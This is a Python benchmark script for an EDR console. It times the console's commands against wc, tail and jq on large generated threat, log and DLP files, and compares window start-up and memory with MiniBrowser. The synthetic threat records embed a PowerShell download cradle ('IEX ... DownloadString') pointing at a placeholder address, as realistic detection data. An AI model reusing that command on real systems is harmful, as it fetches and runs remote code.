"""The console's figures as the user meets them: each command run whole through build/zelmor-invoke
against its peer command on the same files, in one paired run (they alternate, repeated, medians
reported), then the window's start-up and memory against WebKitGTK's MiniBrowser. Run it through
bench/run.sh; it prints one table with every row, its peer, the ratio and the target.

With ZELMOR_BENCH_BASELINE=path/to/another/build/zelmor-invoke, that runner is timed in the same
alternation (the "before" column) and its answers are compared with this build's; the window program
beside it (zelmor-edr-ui in the same folder) is measured in the window rows.

Peak memory is the child's own: each memory figure comes from runs under /usr/bin/time, whose
maximum resident size is that of the measured program alone (a child forked from this Python process
would carry the driver's resident size into its own peak).

Two agent folders are generated once under build/bench-data and reused while their recipes are
unchanged: threats and logs of 2 GiB each with DLP events of 500,000 lines, and the same at 10 MiB
with 10,000 DLP events.
"""

import argparse
import hashlib
import json
import os
import re
import shutil
import statistics
import subprocess
import sys
import time

REPO = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))
BUILD = os.environ.get("ZELMOR_BUILD_DIR", os.path.join(REPO, "build"))
INVOKE = os.path.join(BUILD, "zelmor-invoke")
# Another build's runner, e.g. of the previous commit, timed in the same alternation as a "before" column.
BASELINE = os.environ.get("ZELMOR_BENCH_BASELINE")
DATA_ROOT = os.path.join(BUILD, "bench-data")
TIME = "/usr/bin/time"
PASSWORD = "bench-password"


class DataSet:
    """An agent folder with threats, logs and DLP events; the events file is restored before each decision."""

    def __init__(self, root, recipe, log_size, dlp_lines):
        self.root, self.recipe, self.log_size, self.dlp_lines = root, recipe, log_size, dlp_lines
        self.agent = os.path.join(root, "agent")
        self.data = os.path.join(self.agent, "data")
        self.tmp = os.path.join(root, "tmp")
        self.pristine = os.path.join(root, "dlp_events.pristine.jsonl")
        self.threats = os.path.join(self.data, "threats.jsonl")
        self.logs = os.path.join(self.data, "logs.jsonl")
        self.events = os.path.join(self.data, "dlp_events.jsonl")
        self.event_id = "evt-%08d" % (dlp_lines // 2)  # the middle of the events file

    def restore_events(self):
        shutil.copyfile(self.pristine, self.events)
        # On disk before the timed run: a decision flushes its new file, and the copy's own writes
        # would stand before it in the disk's queue.
        os.sync()


LARGE = DataSet(DATA_ROOT, "agent-v1: threats 2 GiB, logs 2 GiB, dlp 500000 lines", 2 << 30, 500_000)
SMALL = DataSet(os.path.join(DATA_ROOT, "small"), "agent-v1: threats 10 MiB, logs 10 MiB, dlp 10000 lines",
                10 << 20, 10_000)


# ---------------------------------------------------------------------------------------------
# Data: realistic lines repeated in large chunks (record ids and times vary inside a chunk).

def threat_line(i):
    severities = ("critical", "high", "medium", "low")
    hosts = ("WKS-FIN-042", "WKS-HR-007", "SRV-DC-01", "LAP-DEV-113")
    users = ("alice", "bob", "SYSTEM", "-", "carol")
    return (
        '{"@timestamp":"2026-12-16T03:%02d:%02d.%03dZ","rule.name":"Suspicious PowerShell Download Cradle %d",'
        '"rule.severity":"%s","rule.engine":"%s","event.category":"process","hostname":"%s","user.name":"%s",'
        '"process.executable":"C:\\\\Windows\\\\System32\\\\WindowsPowerShell\\\\v1.0\\\\powershell.exe",'
        '"process.pid":%d,"process.parent.executable":"C:\\\\Windows\\\\explorer.exe",'
        '"process.command_line":"powershell.exe -NoProfile -ExecutionPolicy Bypass -Command \\"IEX (New-Object '
        'Net.WebClient).DownloadString(\'http://198.51.100.%d/a.ps1\')\\"",'
        '"file.hash.sha256":"%s","rule.id":"c7e6d1b2-%04d","tags":["attack.execution","attack.t1059.001"],'
        '"event.data":{"Image":"powershell.exe","IntegrityLevel":"High","LogonId":"0x3e7","ParentProcessId":%d},'
        '"score":%d.%02d,"message":"%s"}\n'
        % (i // 60 % 60, i % 60, i % 1000, i % 50, severities[i % 4], "sigma" if i % 3 else "yara", hosts[i % 4],
           users[i % 5], 1000 + i % 60000, i % 250, hashlib.sha256(str(i).encode()).hexdigest(), i % 10000,
           500 + i % 3000, i % 100, i % 100, "Process creation matched the rule; see event data. " * 4))


def log_line(i):
    return (
        '{"timestamp":"2026-12-16T03:%02d:%02d+00:00","log_name":"Security","event_id":%d,'
        '"provider_name":"Microsoft-Windows-Security-Auditing","level":%d,"machine_name":"%s","record_id":%d,'
        '"message":"An account failed to log on.\\r\\n\\r\\nSubject:\\r\\n\\tSecurity ID:\\t\\tS-1-5-18\\r\\n'
        '\\tAccount Name:\\t\\tWKS-FIN-042$\\r\\n\\tAccount Domain:\\t\\tCORP\\r\\n\\tLogon ID:\\t\\t0x3E7\\r\\n'
        '\\r\\nLogon Type:\\t\\t\\t3\\r\\n\\r\\nAccount For Which Logon Failed:\\r\\n\\tSecurity ID:\\t\\tS-1-0-0'
        '\\r\\n\\tAccount Name:\\t\\tadministrator\\r\\n\\tAccount Domain:\\t\\tCORP\\r\\n\\r\\nFailure Information:'
        '\\r\\n\\tFailure Reason:\\t\\tUnknown user name or bad password.\\r\\n\\tStatus:\\t\\t\\t0xC000006D\\r\\n'
        '\\tSub Status:\\t\\t0xC000006A\\r\\n\\r\\nProcess Information:\\r\\n\\tCaller Process ID:\\t0x2c4\\r\\n'
        '\\tCaller Process Name:\\tC:\\\\Windows\\\\System32\\\\svchost.exe\\r\\n\\r\\nNetwork Information:\\r\\n'
        '\\tWorkstation Name:\\tWKS-FIN-042\\r\\n\\tSource Network Address:\\t10.1.%d.%d\\r\\n\\tSource Port:\\t\\t%d"}\n'
        % (i // 60 % 60, i % 60, (4625, 4624, 4634, 4672)[i % 4], (4, 4, 2, 1, 3)[i % 5],
           ("WKS-FIN-042", "WKS-HR-007", "SRV-DC-01")[i % 3], 1_000_000 + i, i % 250, i % 200, 49152 + i % 16000))


def dlp_line(i):
    channels = ("removable_media", "network_upload", "usb_copy")
    return (
        '{"id":"evt-%08d","timestamp":"2026-03-01T12:%02d:%02d+00:00","channel":"%s","direction":"out",'
        '"file_path":"C:\\\\Users\\\\u%02d\\\\Docs\\\\r%d.docx","file_size":%d,"drive_label":"KEY-%d",'
        '"score":%d.%03d%s}\n'
        % (i, i // 60 % 60, i % 60, channels[i % 3], i % 97, i, 1000 + i * 7919 % 900000000, i % 13, i % 100,
           i % 997, ',"decision":"expired"' if i % 5 == 0 else ""))


def write_repeated(path, make_line, size):
    chunk = "".join(make_line(i) for i in range(4096)).encode()
    with open(path, "wb") as out:
        written = 0
        while written < size:
            out.write(chunk)
            written += len(chunk)


def generate(data_set):
    stamp = os.path.join(data_set.root, "recipe")
    if os.path.exists(stamp) and open(stamp).read() == data_set.recipe:
        return
    print(f"generating the agent folder {data_set.agent} (once) ...", flush=True)
    for path in (data_set.agent, data_set.tmp):
        shutil.rmtree(path, ignore_errors=True)
    os.makedirs(data_set.data)
    os.makedirs(data_set.tmp)
    digest = hashlib.sha256(PASSWORD.encode()).hexdigest()
    with open(os.path.join(data_set.agent, "config.toml"), "w") as f:
        f.write(f'[agent]\nadmin_password_hash = "{digest}"\n')
    write_repeated(data_set.threats, threat_line, data_set.log_size)
    write_repeated(data_set.logs, log_line, data_set.log_size)
    with open(data_set.pristine, "w") as f:
        f.writelines(dlp_line(i) for i in range(data_set.dlp_lines))
    with open(stamp, "w") as f:
        f.write(data_set.recipe)


# ---------------------------------------------------------------------------------------------
# Whole-process runs.

def run_once(argv, stdin_text=None, stdout_path=None, cwd=None, env=None):
    """Wall time in ms of one process, from before its start until it has been waited for."""
    out = open(stdout_path, "wb") if stdout_path else subprocess.DEVNULL
    try:
        start = time.perf_counter()
        process = subprocess.Popen(argv, stdin=subprocess.PIPE if stdin_text is not None else subprocess.DEVNULL,
                                   stdout=out, stderr=subprocess.DEVNULL, cwd=cwd, env=env)
        if stdin_text is not None:
            process.stdin.write(stdin_text.encode())
            process.stdin.close()
        status = process.wait()
        took = (time.perf_counter() - start) * 1000
    finally:
        if stdout_path:
            out.close()
    if status != 0:
        raise RuntimeError(f"{argv[0]} ended with status {status}")
    return took


def peak_once(argv, stdin_text=None, stdout_path=None, cwd=None, env=None):
    """The process's own peak resident memory in KiB, as /usr/bin/time reports it."""
    report = os.path.join(DATA_ROOT, "peak.txt")
    run_once([TIME, "-f", "%M", "-o", report] + argv, stdin_text, stdout_path, cwd, env)
    with open(report) as f:
        return int(f.read().split()[-1])


def request(cmd, args=None):
    text = '{"id":1,"cmd":"%s"' % cmd
    if args is not None:
        text += ',"args":%s' % args
    return text + "}\n"


class Side:
    """One program of a row: its run (wall time) and its memory run (peak KiB), and their figures."""

    def __init__(self, run, peak):
        self.run, self.peak = run, peak
        self.ms, self.kib = [], []


class Row:
    def __init__(self, name, target, ours, peer, peer_name, before=None, memory=False, prepare=None, check=None,
                 repetitions=None, met=None):
        self.name, self.target, self.peer_name = name, target, peer_name
        self.sides = {"ours": ours, "peer": peer}
        if before:
            self.sides["before"] = before
        self.memory, self.prepare, self.check = memory, prepare, check
        self.repetitions = repetitions  # None: the table's common count
        self.met = met  # row -> True / False / None (not decidable), from the medians

    def median_ms(self, side):
        return statistics.median(self.sides[side].ms) if side in self.sides else None

    def median_mib(self, side):
        return statistics.median(self.sides[side].kib) / 1024 if side in self.sides and self.sides[side].kib else None


def answer_path(name):
    return os.path.join(DATA_ROOT, f"answer-{name}.json")


def rows(runner_repetitions):
    env_large = dict(os.environ, TMPDIR=LARGE.tmp)
    env_small = dict(os.environ, TMPDIR=SMALL.tmp)

    def program(name, cmd, args=None, data_set=LARGE, runner=INVOKE):
        env = env_small if data_set is SMALL else env_large
        argv, text, out = [runner], request(cmd, args), answer_path(name)
        return Side(lambda: run_once(argv, text, out, data_set.agent, env),
                    lambda: peak_once(argv, text, out, data_set.agent, env))

    def ours(name, cmd, args=None, data_set=LARGE):
        return program(name, cmd, args, data_set)

    def before(name, cmd, args=None, data_set=LARGE):
        return program(name + "-before", cmd, args, data_set, BASELINE) if BASELINE else None

    def peer(argv, stdout_path=None, data_set=LARGE):
        return Side(lambda: run_once(argv, None, stdout_path, data_set.agent),
                    lambda: peak_once(argv, None, stdout_path, data_set.agent))

    def ratio_at_most(limit):
        return lambda row: row.median_ms("ours") <= limit * row.median_ms("peer")

    def ms_at_most(limit):
        return lambda row: row.median_ms("ours") <= limit

    def no_slower_than_before(row):
        return None if "before" not in row.sides else row.median_ms("ours") <= row.median_ms("before")

    def dlp_large_met(row):
        return ratio_at_most(0.15)(row) and row.median_mib("ours") - table[-1].median_mib("ours") <= 64

    def decide(data_set):
        return '{"eventId":"%s","allow":true,"adminPassword":"%s"}' % (data_set.event_id, PASSWORD)

    two_thousand = '{"count":2000}'
    jq_out = os.path.join(DATA_ROOT, "jq-out.jsonl")

    def size(path):
        if not os.path.exists(path):
            return "(not generated)"
        bytes_ = os.path.getsize(path)
        return f"{bytes_ / 2**30:.0f} GiB" if bytes_ >= 2**30 else f"{bytes_ / 2**20:.0f} MiB"

    table = [
        Row(f"`get_dashboard`, logs + threats {size(LARGE.logs)} each", "≤ 0.5×",
            ours("dashboard", "get_dashboard"), peer(["wc", "-l", LARGE.logs, LARGE.threats]), "`wc -l` on both",
            before("dashboard", "get_dashboard"), check=check_dashboard, met=ratio_at_most(0.5)),
        Row(f"`decide_dlp_event`, {LARGE.dlp_lines:,} lines", "≤ 0.15×, peak ≤ 64 MiB above idle",
            ours("dlp", "decide_dlp_event", decide(LARGE)), peer(["jq", "-c", ".", LARGE.events], jq_out),
            "`jq -c . > out`", before("dlp", "decide_dlp_event", decide(LARGE)), memory=True,
            prepare=LARGE.restore_events, met=dlp_large_met),
        Row(f"`decide_dlp_event`, {SMALL.dlp_lines:,} lines", "no slower than before",
            ours("dlp-small", "decide_dlp_event", decide(SMALL), SMALL),
            peer(["jq", "-c", ".", SMALL.events], jq_out, SMALL), "`jq -c . > out`",
            before("dlp-small", "decide_dlp_event", decide(SMALL), SMALL), memory=True, prepare=SMALL.restore_events,
            met=no_slower_than_before),
        Row(f"`get_recent_threats` 2000, {size(LARGE.threats)} file", "≤ 25 ms",
            ours("threats", "get_recent_threats", two_thousand), peer(["tail", "-n", "2000", LARGE.threats]),
            "`tail -n 2000`", before("threats", "get_recent_threats", two_thousand), met=ms_at_most(25)),
        Row(f"`get_recent_logs` 2000, {size(LARGE.logs)} file", "≤ 20 ms",
            ours("logs", "get_recent_logs", two_thousand), peer(["tail", "-n", "2000", LARGE.logs]),
            "`tail -n 2000`", before("logs", "get_recent_logs", two_thousand), met=ms_at_most(20)),
        Row(f"`analyze_zero_trust`, {size(LARGE.threats)} files", "≤ 2×",
            ours("zero_trust", "analyze_zero_trust"), peer(["tail", "-c", "20480000", LARGE.threats, LARGE.logs]),
            "`tail -c 20480000` on both", before("zero_trust", "analyze_zero_trust"), met=ratio_at_most(2)),
        Row(f"`analyze_zero_trust`, {size(SMALL.threats)} files", "≤ 2×",
            ours("zero_trust-small", "analyze_zero_trust", data_set=SMALL),
            peer(["tail", "-c", "20480000", SMALL.threats, SMALL.logs], data_set=SMALL),
            "`tail -c 20480000` on both", before("zero_trust-small", "analyze_zero_trust", data_set=SMALL),
            met=ratio_at_most(2)),
        # In the small folder, which every run generates.
        Row("the runner doing nothing (`get_agent_version`)", "≤ 5 ms", ours("version", "get_agent_version", data_set=SMALL),
            peer(["true"], data_set=SMALL), "`true`", before("version", "get_agent_version", data_set=SMALL), memory=True,
            repetitions=runner_repetitions, met=ms_at_most(5)),
    ]
    for row, key in zip(table, ANSWERS):
        row.key = key
    return table


def check_dashboard():
    text = open(answer_path("dashboard")).read()
    counts = re.findall(r'"(logs|threats)_count":(\d+)', text)
    wc = subprocess.run(["wc", "-l", LARGE.logs, LARGE.threats], capture_output=True, text=True, check=True).stdout.split()
    if dict(counts) != {"logs": wc[0], "threats": wc[2]}:
        raise RuntimeError(f"get_dashboard counted {counts}, wc -l {wc[:4]}")


ANSWERS = ("dashboard", "dlp", "dlp-small", "threats", "logs", "zero_trust", "zero_trust-small", "version")
# The answers that must not change by a byte, once the time of the analysis is taken out.
SAME_AS_BEFORE = ("dashboard", "threats", "logs", "zero_trust", "zero_trust-small")
ANALYSIS_TIME = re.compile(rb'"last_analysis":"[^"]*"')


def answer_without_times(name):
    with open(answer_path(name), "rb") as f:
        return ANALYSIS_TIME.sub(b'"last_analysis":""', f.read())


def check_answers(keys):
    for name in keys:
        with open(answer_path(name), errors="replace") as f:
            text = f.read(300)
        if not text.startswith('{"id":1,"ok":'):
            raise RuntimeError(f"{name} did not answer a result: {text}")
    if not BASELINE:
        return
    differing = []
    for name in (key for key in SAME_AS_BEFORE if key in keys):
        if answer_without_times(name) != answer_without_times(name + "-before"):
            differing.append(name)
    same = [name for name in SAME_AS_BEFORE if name in keys and name not in differing]
    print(f"answers byte for byte those of the baseline runner (times of analysis aside): {', '.join(same) or 'none'}"
          + (f"; differing: {', '.join(differing)}" if differing else ""), flush=True)


def run_side(row, name):
    if name != "peer" and row.prepare:
        row.prepare()
    return row.sides[name]


def measure(table, repetitions):
    for data_set in (LARGE, SMALL):
        if os.path.exists(data_set.pristine):
            data_set.restore_events()
    # One warm-up round fills the page cache and writes the answers; it is not counted.
    for row in table:
        for name in row.sides:
            run_side(row, name).run()
        if row.check:
            row.check()
    check_answers([row.key for row in table])
    for row in table:
        count = row.repetitions or repetitions
        for repetition in range(count):
            order = list(row.sides)
            if repetition % 2:
                order.reverse()
            for name in order:
                side = run_side(row, name)
                side.ms.append(side.run())
        if row.memory:
            for repetition in range(3):
                for name in row.sides:
                    side = run_side(row, name)
                    side.kib.append(side.peak())


def window_figures(runs):
    """Medians of the window rows from bench/startup.sh, or None when they cannot be measured."""
    binary = os.path.join(BUILD, "zelmor-edr-ui")
    if not os.access(binary, os.X_OK):
        return None
    env = dict(os.environ, ZELMOR_BENCH_RUNS=str(runs), ZELMOR_UI_BINARY=binary, ZELMOR_BUILD_DIR=BUILD)
    if BASELINE:
        before = os.path.join(os.path.dirname(os.path.abspath(BASELINE)), "zelmor-edr-ui")
        if os.access(before, os.X_OK):
            env["ZELMOR_BENCH_BASELINE_UI"] = before
    result = subprocess.run(["bash", os.path.join(REPO, "bench", "startup.sh")], env=env, capture_output=True,
                            text=True)
    print(result.stdout, end="", flush=True)
    if result.returncode != 0:
        print(result.stderr, file=sys.stderr)
        return None
    return json.loads(result.stdout.strip().splitlines()[-1])["medians"]


def load_text():
    one, five, fifteen = os.getloadavg()
    return f"{one:.2f} {five:.2f} {fifteen:.2f}"


def verdict(met):
    return {True: "met", False: "**not met**", None: "—"}[met]


def print_table(table, window, repetitions, window_runs):
    print("| what | now | before | peer | now / peer | target | |")
    print("|---|---|---|---|---|---|---|")
    for row in table:
        cells = []
        for name in ("ours", "before"):
            ms = row.median_ms(name)
            if ms is None:
                cells.append("—")
                continue
            text = f"{ms:,.1f} ms"
            mib = row.median_mib(name)
            if mib is not None:
                # Above the same runner doing nothing, so that runners with other libraries compare.
                idle = table[-1].median_mib(name)
                text += f", peak {mib:.1f} MiB" if row is table[-1] else f", +{mib - idle:.1f} MiB"
            cells.append(text)
        peer = row.median_ms("peer")
        count = row.repetitions or repetitions
        print(f"| {row.name} ({count} rounds) | {cells[0]} | {cells[1]} | {row.peer_name} {peer:,.1f} ms | "
              f"{row.median_ms('ours') / peer:.2f}× | {row.target} | {verdict(row.met(row))} |")
    if window is None:
        why = "skipped (--window-runs 0)" if window_runs == 0 else \
            "not measured (build zelmor-edr-ui; needs xvfb-run, WebKitWebDriver and root)"
        print(f"| window | {why} | | | | | |")
        return
    console, page, blank, before = (window.get(k) for k in ("console", "page", "blank", "before"))

    def seconds(side):
        return f"{side['seconds']:.3f} s" if side else "—"

    def memory(side):
        if not side:
            return "—"
        return f"{side['unique']:.0f} MiB (PSS {side['pss']:.0f}; window process anonymous {side['ui_anon']:.1f})"

    if page:
        print(f"| window: exec → DOMContentLoaded | {seconds(console)} | {seconds(before)} | MiniBrowser, same page "
              f"{seconds(page)} | {console['seconds'] / page['seconds']:.2f}× | ≤ 0.5 s | "
              f"{verdict(console['seconds'] <= 0.5)} |")
        limit = page["unique"] + 5e6 / 2**20
        print(f"| window tree memory, each page counted once | {memory(console)} | {memory(before)} | "
              f"MiniBrowser, same page {page['unique']:.0f} MiB (PSS {page['pss']:.0f}; blank page "
              f"{blank['unique']:.0f}) | {console['unique'] / page['unique']:.2f}× | ≤ MiniBrowser + 5 MB "
              f"({limit:.0f} MiB) | {verdict(console['unique'] <= limit)} |")
    else:
        print(f"| window: exec → DOMContentLoaded | {seconds(console)} | {seconds(before)} | no MiniBrowser | — | "
              f"≤ 0.5 s | {verdict(console['seconds'] <= 0.5)} |")
        print(f"| window tree memory, each page counted once | {memory(console)} | {memory(before)} | "
              f"no MiniBrowser | — | ≤ MiniBrowser + 5 MB | — |")


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--repetitions", type=int, default=9, help="paired rounds of each command row (default 9)")
    parser.add_argument("--runner-repetitions", type=int, default=301,
                        help="paired rounds of the runner doing nothing (default 301)")
    parser.add_argument("--window-runs", type=int, default=7, help="window start-ups of each side (default 7; 0 skips)")
    parser.add_argument("--only", help="comma-separated rows to run (dashboard, dlp, dlp-small, threats, logs, "
                        "zero_trust, zero_trust-small); the idle runner's row always runs")
    options = parser.parse_args()
    if not os.access(INVOKE, os.X_OK):
        sys.exit(f"{INVOKE} is not built (cmake --build --preset default --target zelmor-invoke zelmor-edr-ui)")
    if BASELINE and not os.access(BASELINE, os.X_OK):
        sys.exit(f"ZELMOR_BENCH_BASELINE={BASELINE} is not a program")
    for tool in ("wc", "tail", "jq", "true", TIME):
        if shutil.which(tool) is None:
            sys.exit(f"{tool} is not installed")
    only = set(options.only.split(",")) | {"version"} if options.only else set(ANSWERS)
    for data_set in (LARGE, SMALL):
        keys = [key for key in ANSWERS if key.endswith("-small") == (data_set is SMALL) and key != "version"]
        if only & set(keys):
            generate(data_set)

    start_load = load_text()
    print(f"load average at start: {start_load}", flush=True)
    table = [row for row in rows(options.runner_repetitions) if row.key in only]
    measure(table, options.repetitions)
    window = window_figures(options.window_runs) if options.window_runs > 0 else None
    end_load = load_text()

    print()
    print(f"medians of paired rounds (this build, the baseline runner and the peer alternate); files cached; "
          f"{os.cpu_count()} cores; peaks are each program's own (3 runs under {TIME}), DLP rows above the idle "
          f"runner; window rows: {options.window_runs} start-ups of each side, alternating"
          + (f"; before: {BASELINE}" if BASELINE else ""))
    print_table(table, window, options.repetitions, options.window_runs)
    print()
    print(f"load average at start: {start_load}; at end: {end_load}")


if __name__ == "__main__":
    main()
